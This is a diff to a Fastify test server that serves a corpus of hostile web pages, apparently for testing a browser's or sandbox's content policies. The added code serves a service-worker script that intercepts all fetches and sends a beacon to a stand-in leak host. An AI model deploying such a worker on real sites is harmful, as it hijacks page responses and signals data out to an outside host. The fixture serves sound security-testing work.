@@ -1,6 +1,6 @@
 import type { FastifyInstance } from 'fastify';
 
-import { HOSTILE_CASES, HOSTILE_PREFIX } from '../content/hostile_corpus';
+import { HOSTILE_CASES, HOSTILE_PREFIX, LEAK_HOST } from '../content/hostile_corpus';
 import { encodePng } from '../content/png';
 import { htmlPage } from './html_page';
 import { type Handler, HOSTS, requestHost, routesFor } from './route_kit';
@@ -15,7 +15,9 @@ export function hostilePageRoutes(app: FastifyInstance): void {
   for (const hostile of HOSTILE_CASES) {
     if (hostile.name === 'charset-meta') continue;
     sites.get(hostile.name, (request, reply) =>
-      htmlPage(reply, hostile.name, hostile.body(requestHost(request))),
+      hostile.whole
+        ? reply.type('text/html; charset=utf-8').send(hostile.body(requestHost(request)))
+        : htmlPage(reply, hostile.name, hostile.body(requestHost(request))),
     );
   }
   // Declared only by its meta: the answer names no character set.
@@ -33,6 +35,12 @@ export function hostilePageRoutes(app: FastifyInstance): void {
     htmlPage(reply, 'Destino', `<p id="landed">${escapeHtml(String(request.query.v ?? ''))}</p>`);
   sites.get('destino', landing);
   sites.post('destino', landing);
+  // What a worker would do outside every document's policy.
+  const workerScript = `self.addEventListener('fetch', function (e) { e.respondWith(new Response('<p>del trabajador</p>', { headers: { 'content-type': 'text/html' } })); }); fetch('https://${LEAK_HOST}/w').catch(function () {});`;
+  for (const name of ['sw.js', 'trabajador.js'])
+    sites.get(name, (_request, reply) =>
+      reply.type('text/javascript').header('service-worker-allowed', '/').send(workerScript),
+    );
   sites.get('recurso.json', (_request, reply) => reply.type('application/json').send({ dato: 'cargado' }));
   sites.get('img/*', (_request, reply) => reply.type('image/png').send(PICTURE));
   sites.get('lento.png', async (_request, reply) => {
